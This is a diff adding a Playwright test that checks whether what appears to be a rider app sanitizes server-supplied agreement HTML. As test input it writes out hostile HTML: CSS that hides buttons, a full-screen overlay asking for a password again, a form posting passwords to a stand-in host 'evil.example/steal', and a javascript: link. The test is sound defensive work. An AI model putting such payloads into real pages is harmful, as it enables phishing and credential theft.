@@ -228,3 +228,34 @@ test('a new rider registers and can then sign in', async ({ page, request, logs,
   await mainScreenReached(page, logs)
   expect(pageErrors).toEqual([])
 })
+
+test('server HTML can neither restyle nor cover the app, shows no form, and its link opens outside the app', async ({ page, request, pageErrors }) => {
+  const html = [
+    '<style>button { display: none !important } .agreement-sheet { background: red }</style>',
+    '<p id="cover" style="position:fixed;inset:0;z-index:99999;background:#fff">第一条 请重新输入密码</p>',
+    '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button type="submit">确认</button></form>',
+    '<table><tr><td>第二条</td></tr></table>',
+    '<p><a href="https://help.example.com/terms">完整条款</a> <a href="javascript:window.__linkRan=1">运行</a></p>',
+  ].join('')
+  await request.post('/__test/override', { data: { path: 'api/delivery.system.platform/getAgreement', body: { code: 1, msg: '', data: { data: html } } } })
+  await page.context().route('https://help.example.com/**', (route) => route.fulfill({ body: 'terms' }))
+  await signInForm(page)
+  const appUrl = page.url()
+  await page.getByRole('button', { name: '《用户隐私协议协议》' }).click()
+  const sheet = page.locator('.agreement-sheet')
+  await expect(sheet.getByText('第一条 请重新输入密码')).toBeVisible()
+  await expect(sheet.getByText('第二条')).toBeVisible()
+  for (const selector of ['style', '[style]', 'form', 'input', 'button', '[id]']) await expect(sheet.locator(selector)).toHaveCount(0)
+  // the text stays in the flow of the sheet, the app's own buttons keep their look
+  expect(await sheet.getByText('第一条 请重新输入密码').evaluate((el) => getComputedStyle(el).position)).toBe('static')
+  expect(await loginButton(page).evaluate((el) => getComputedStyle(el).display)).not.toBe('none')
+
+  const popup = page.waitForEvent('popup')
+  await sheet.getByText('完整条款').click()
+  expect((await popup).url()).toBe('https://help.example.com/terms')
+  await sheet.getByText('运行').click()
+  expect(page.url()).toBe(appUrl)
+  expect(await page.evaluate(() => (window as unknown as { __linkRan?: number }).__linkRan)).toBeUndefined()
+  await expect(sheet).toBeVisible()
+  expect(pageErrors).toEqual([])
+})
